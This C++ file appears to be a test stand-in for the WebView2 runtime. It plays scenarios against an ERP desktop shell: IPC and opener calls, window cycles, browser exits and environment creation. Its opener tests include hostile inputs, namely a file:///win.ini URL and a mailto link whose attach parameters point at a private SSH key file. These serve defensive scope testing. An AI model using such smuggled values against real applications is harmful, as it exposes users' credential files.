  play_steps(std::move(steps));
}

// ---- calls of the shell's own local content (STAND_IN_SCENARIO=local-content-calls) ----------
// A document that the shell serves itself from its asset host sends its requests with that
// host's origin, as the runtime's network stack reports it in the Origin header: the shell
// credits such a call to its local content. The same commands also come from the ERP page.
void play_local_content_calls() {
  WebView* main_view = web_views.front();
  const std::wstring key = to_wide(invoke_key_of(*main_view));
  const std::wstring erp = origin_of(main_view->source());
  const std::wstring local = L"http://tarmel.localhost";
  const std::wstring json = L"application/json";
  auto call = [=](const std::wstring& command, const std::wstring& origin) {
    return [=]() {
      main_view->raise_resource_request(ipc_call(command, origin, key, json, text_stream("{}")));
    };
  };
  const std::wstring devtools = L"plugin%3Awebview%7Cinternal_toggle_devtools";
  play_steps({
      {"devtools_from_erp_page", call(devtools, erp)},
      {"devtools_from_local_content", call(devtools, local)},
  });
}

// ---- the ERP page hands addresses to the desktop (STAND_IN_SCENARIO=opener-calls) -------------
// The stand-in runs no page script: each call is the request that the bridge's transport sends
// for plugin:opener|open_url, as the page's own call and as the link-click script's call for a
// "_blank" link (its arguments object holds the link's parsed URL, which travels as its text).
void play_opener_calls() {
  WebView* main_view = web_views.front();
  const std::wstring key = to_wide(invoke_key_of(*main_view));
  const std::wstring erp = origin_of(main_view->source());
  const std::wstring json = L"application/json";
  auto open_url = [=](const std::wstring& url) {
    return [=]() {
      const std::string body = "{\"url\":\"" + to_utf8(url) + "\"}";
      main_view->raise_resource_request(
          ipc_call(L"plugin%3Aopener%7Copen_url", erp, key, json, text_stream(body)));
    };
  };
  auto open_window = [=](const std::string& label) {
    const std::string body = "{\"url\":\"https://example.org/" + label + "\",\"label\":\"" + label +
                             "\",\"title\":\"" + label + "\"}";
    main_view->raise_resource_request(
        ipc_call(L"open_impersonation_window", erp, key, json, text_stream(body)));
  };
  play_steps({
      {"open_url_outside_the_scope", open_url(L"file:///C:/windows/win.ini")},
      {"open_url_from_erp_page", open_url(L"https://erp.tarmel.de/erp/hilfe")},
      {"blank_link_on_erp_page", open_url(erp + L"/erp/rezepte?id=7")},
      {"mail_link_on_erp_page",
       open_url(L"mailto:info@tarmel.de?subject=Beleg&attach=C:/Users/p/.ssh/id_rsa"
                L"&Attachment=file:///C:/windows/win.ini&body=Hallo")},
      // The ERP's service worker hands an address over while three windows are open.
      {"open_two_windows",
       [=]() {
         open_window("zweit");
         open_window("dritt");
       }},
      {"open_url_from_a_service_worker",
       [=]() {
         raise_worker_call(ipc_call(L"plugin%3Aopener%7Copen_url", erp, key, json,
                                    text_stream(R"({"url":"https://erp.tarmel.de/erp/worker"})")),
                           COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_SERVICE_WORKER);
       },
       []() { return windows_serving(3); }},
  });
}

// ---- requests the runtime cannot answer as asked (STAND_IN_SCENARIO=unanswerable-requests) ----
// Calls of the ERP page over the "ipc" host while the runtime refuses the event's deferral, and
// while it fails to create the response the shell asks for.
void play_unanswerable_requests() {
  WebView* main_view = web_views.front();
  const std::wstring key = to_wide(invoke_key_of(*main_view));
  const std::wstring erp = origin_of(main_view->source());
  auto call = [=]() {
    main_view->raise_resource_request(
        ipc_call(L"plugin%3Aapp%7Cversion", erp, key, L"application/json", text_stream("{}")));
  };
  play_steps({
      {"deferral_refused",
       [=]() {
         refuse_next_deferral = true;
         call();
       }},
      {"response_creation_fails",
       [=]() {
         failing_response_creations = 1;
         call();
       }},
  });
}

// ---- a day of use (STAND_IN_SCENARIO=day-cycles) --------------------------------------------
// DAY_CYCLES cycles of what a counter day brings the shell, each once the one before has settled:
// the ERP page opens a receipt in a window of its own, which the person closes; every
// PRIVATE_EVERY cycles the page opens a private window, opens it again under the same label
// (which replaces it) and the person closes it, and the page saves an export; every
// BROWSER_EXIT_EVERY cycles the browser process exits. After each cycle the runtime's objects
// alive and the loop thread's windows are recorded ("cycle"), so a test sees whether they come
// back to their level; after the last one "day_done", and the test ends the shell.

constexpr int DAY_CYCLES = 200;
constexpr int PRIVATE_EVERY = 4;
constexpr int BROWSER_EXIT_EVERY = 20;
// How often the state a step waits for is looked at, and for how many looks at most (30 s).
constexpr UINT LOOK_EVERY_MS = 20;
constexpr int MOST_LOOKS = 1500;
// A cycle has settled once the objects alive and the windows stay the same for this many looks.
constexpr int SETTLED_LOOKS = 10;

// Runs `then` once `state()` holds, looked at from the loop; a state that does not come within
// MOST_LOOKS looks is recorded as "cycle_stuck" and the day ends there.
void once(std::function<bool()> state, std::string what, std::function<void()> then,
          int looks = 0) {
  if (state()) return then();
  if (looks >= MOST_LOOKS) return record("cycle_stuck", {{"waiting_for", json_text(what)}});
  later(LOOK_EVERY_MS,
        [state = std::move(state), what = std::move(what), then = std::move(then),
         looks]() mutable { once(std::move(state), std::move(what), std::move(then), looks + 1); });
}

// The top-level window that holds the web view numbered `number`.
HWND window_of(int number) { return GetAncestor(parents[number - 1], GA_ROOT); }

// Whether the web view numbered `number` is closed or already released by the shell.
bool gone(int number) {
  const WebView* web_view = web_views[number - 1];
  return !web_view || web_view->closed();
}

// The main window's web view in use: the newest open one in the first window.
WebView* main_web_view() {
  WebView* found = nullptr;
  for (WebView* each : web_views)
    if (each && !each->closed() && !browser_exited(each->belonging().environment) &&
        window_of(each->number()) == window_of(1))
      found = each;
  return found;
}

// The newest open web view made after the first `before`, once it loads its first page.
WebView* loaded_after(std::size_t before) {
  for (std::size_t at = web_views.size(); at > before; --at)
    if (WebView* each = web_views[at - 1]; each && !each->closed() && each->navigated())
      return each;
  return nullptr;
}

int loop_thread_windows() {
  int count = 0;
  EnumThreadWindows(
      GetCurrentThreadId(),
      [](HWND, LPARAM counted) -> BOOL {
        ++*reinterpret_cast<int*>(counted);
        return TRUE;
      },
      reinterpret_cast<LPARAM>(&count));
  return count;
}

// A click on the ERP page's link to a receipt opens it in a new window; the person closes that
// window.
void open_and_close_a_receipt(std::function<void()> then) {
  WebView* main_view = main_web_view();
  NewWindowRequest request;
  request.uri = erp_origin + L"/erp/rezept/42";
  request.user_initiated = true;
  request.frame_source = main_view->source();
  const std::size_t before = web_views.size();
  main_view->raise_new_window(request);
  once([before]() { return loaded_after(before) != nullptr; }, "the receipt's window",
       [before, then]() {
         const int number = loaded_after(before)->number();
         PostMessageW(window_of(number), WM_CLOSE, 0, 0);
         once([number]() { return gone(number); }, "the receipt's window closed", then);
       });
}

// The ERP page opens a private window, then opens one again under the same label, which
// replaces the first; the person closes the second.
void open_replace_and_close_a_private_window(std::function<void()> then) {
  const auto open = []() {
    WebView* main_view = main_web_view();
    main_view->raise_resource_request(ipc_call(
        L"open_impersonation_window", origin_of(main_view->source()),
        to_wide(invoke_key_of(*main_view)), L"application/json",
        text_stream(R"({"url":"https://example.org/zweit","label":"zweit","title":"Z"})")));
  };
  const std::size_t before = web_views.size();
  open();
  once([before]() { return loaded_after(before) != nullptr; }, "the private window",
       [before, open, then]() {
         const int first = loaded_after(before)->number();
         const std::size_t replaced = web_views.size();
         open();
         once([first, replaced]() { return gone(first) && loaded_after(replaced) != nullptr; },
              "the private window replaced",
              [replaced, then]() {
                const int second = loaded_after(replaced)->number();
                PostMessageW(window_of(second), WM_CLOSE, 0, 0);
                once([second]() { return gone(second); }, "the private window closed", then);
              });
       });
}

// The ERP page saves an export, which completes.
void save_an_export(std::function<void()> then) {
  const int before = completed_downloads;
  main_web_view()->raise_download(DownloadRequest{erp_origin + L"/erp/export/rezepte",
                                                  L"attachment; filename=\"rezepte.csv\"",
                                                  L"text/csv", false, false, DOWNLOADED_CONTENT});
  once([before]() { return completed_downloads > before; }, "the export saved", then);
}

// Whether the main window shows a page of the ERP.
bool main_window_shows_the_erp() {
  const WebView* main_view = main_web_view();
  return main_view && origin_of(main_view->source()) == erp_origin;
}

// The browser process exits; the main window gets a web view of a new environment. When that
// shows the shell's own page instead of the ERP (as after exits in quick succession), the
// person clicks its button to try again, which loads the ERP's login.
void let_the_browser_exit(std::function<void()> then) {
  const int before = static_cast<int>(web_views.size());
  let_browser_process_exit(main_web_view()->belonging().environment);
  once(
      [before]() {
        const WebView* main_view = main_web_view();
        return main_view && main_view->number() > before && !main_view->source().empty();
      },
      "the main window's new web view",
      [then]() {
        if (main_window_shows_the_erp()) return then();
        record("retry_clicked", {{"view", std::to_string(main_web_view()->number())}});
        main_web_view()->navigate_top_level(erp_origin + L"/erp/login", true);
        once(main_window_shows_the_erp, "the ERP after trying again", then);
      });
}

// Records the cycle once the objects alive and the windows have stayed the same for a while.
void record_when_settled(int cycle, std::function<void()> then,
                         std::map<std::string, int> last = {}, int last_windows = -1, int same = 0,
                         int looks = 0) {
  auto alive = stand_in::live_object_counts();
  const int windows = loop_thread_windows();
  same = alive == last && windows == last_windows ? same + 1 : 0;
  if (same < SETTLED_LOOKS && looks < MOST_LOOKS)
    return later(LOOK_EVERY_MS,
                 [=]() { record_when_settled(cycle, then, alive, windows, same, looks + 1); });
  int objects = 0;
  for (const auto& [type, count] : alive) objects += count;
  int open_web_views = 0;
  for (const WebView* each : web_views) open_web_views += each ? 1 : 0;
  record("cycle", {{"cycle", std::to_string(cycle)},
                   {"settled", same >= SETTLED_LOOKS ? "true" : "false"},
                   {"objects", std::to_string(objects)},
                   {"by_type", stand_in::json_counts(alive)},
                   {"web_views", std::to_string(open_web_views)},
                   {"windows", std::to_string(windows)}});
  then();
}

void play_day_cycle(int cycle) {
  if (cycle > DAY_CYCLES) return record("day_done", {{"cycles", std::to_string(DAY_CYCLES)}});
  const auto settle = [cycle]() {
    record_when_settled(cycle, [cycle]() { play_day_cycle(cycle + 1); });
  };
  const auto browser_exit = [cycle, settle]() {
    if (cycle % BROWSER_EXIT_EVERY == 0) return let_the_browser_exit(settle);
    settle();
  };
  const auto private_window_and_export = [cycle, browser_exit]() {
    if (cycle % PRIVATE_EVERY != 0) return browser_exit();
    open_replace_and_close_a_private_window([browser_exit]() { save_an_export(browser_exit); });
  };
  once(
      []() {
        const WebView* main_view = main_web_view();
        return main_view && main_view->navigated();
      },
      "the main window's page",
      [private_window_and_export]() { open_and_close_a_receipt(private_window_and_export); });
}

void play_day_cycles() {
  // The level before the first cycle, as the shell stands after its start.
  record_when_settled(0, []() { play_day_cycle(1); });
}

}  // namespace

extern "C" {

// The process ends (or the loader is unloaded): the objects still alive are recorded. Wine,
// like Windows, detaches every loaded DLL when the process ends through ExitProcess (which the
// C runtime's exit calls after the program's own static destructors), so this sees every
// reference the shell kept to the end.
BOOL WINAPI DllMain(HINSTANCE, DWORD reason, LPVOID) {
  if (reason == DLL_PROCESS_DETACH) stand_in::report_unreleased_objects();
  return TRUE;
}

// The first call of the shell into the loader: what apartment its thread is in is recorded
// (the runtime needs a single-threaded one for everything it creates).
__declspec(dllexport) HRESULT STDAPICALLTYPE
    GetAvailableCoreWebView2BrowserVersionString(PCWSTR, LPWSTR* version) {
  stand_in::check_scenarios();
  record("runtime_call", {{"call", json_text("GetAvailableCoreWebView2BrowserVersionString")},
                          {"apartment", json_text(stand_in::apartment_of_calling_thread())}});
  if (!version) return E_POINTER;
  if (scenario_active("no-runtime")) {
    *version = nullptr;
    return HRESULT_FROM_WIN32(ERROR_FILE_NOT_FOUND);
  }
  *version = co_string(L"131.0.2903.40");
  return S_OK;
}

// "The app is expected to run CoInitializeEx before running
// CreateCoreWebView2EnvironmentWithOptions ... If CoInitializeEx did not run or previously ran
// with COINIT_MULTITHREADED, CreateCoreWebView2EnvironmentWithOptions fails with one of the
// following errors: CO_E_NOTINITIALIZED, RPC_E_CHANGED_MODE." The completion comes later,
// through the message loop, on this thread: the environment's thread from now on.
__declspec(dllexport) HRESULT STDAPICALLTYPE CreateCoreWebView2EnvironmentWithOptions(
    PCWSTR browser_folder, PCWSTR user_data_folder, ICoreWebView2EnvironmentOptions* options,
    ICoreWebView2CreateCoreWebView2EnvironmentCompletedHandler* done) {
  stand_in::check_scenarios();
  record("runtime_call", {{"call", json_text("CreateCoreWebView2EnvironmentWithOptions")},
                          {"apartment", json_text(stand_in::apartment_of_calling_thread())}});
  stand_in::remember_creating_thread();
  STAND_IN_CHECK_THREAD();
  if (!done) return E_POINTER;
  LPWSTR target = nullptr;
  LPWSTR language = nullptr;
  if (options) {
    options->get_TargetCompatibleBrowserVersion(&target);
    // Language: "the default display language for WebView. It applies to browser UI such as
    // context menu and dialogs"; empty: the system's language.
    options->get_Language(&language);
  }
  record("environment",
         {{"browser_folder", browser_folder ? json_text(w(browser_folder)) : "null"},
          {"user_data_folder", user_data_folder ? json_text(w(user_data_folder)) : "null"},
          {"target_version", json_text(w(target))},
          {"language", options ? json_text(w(language)) : "null"}});
  CoTaskMemFree(target);
  CoTaskMemFree(language);
  // "WebView creation fails with HRESULT_FROM_WIN32(ERROR_INVALID_STATE) if a running instance
  // using the same user data folder exists, and the Environment objects have different
  // EnvironmentOptions" (a previous run of another version, still closing): the creation
  // completes with that error.
  static int creations = 0;
  const int number = ++creations;
  const bool held = scenario_active("options-mismatch") ||
                    (scenario_active("options-mismatch-once") && number == 1);
  ComPtr<ICoreWebView2CreateCoreWebView2EnvironmentCompletedHandler> handler(done);
  later(10, [handler, held, number]() {
    if (held) {
      record("environment_refused", {{"result", json_text("0x8007139f")}});
      handler->Invoke(HRESULT_FROM_WIN32(ERROR_INVALID_STATE), nullptr);
      return;
    }
    auto environment = make<Environment>(number);
    handler->Invoke(S_OK, environment.Get());
  });
  return S_OK;
}

}  // extern "C"
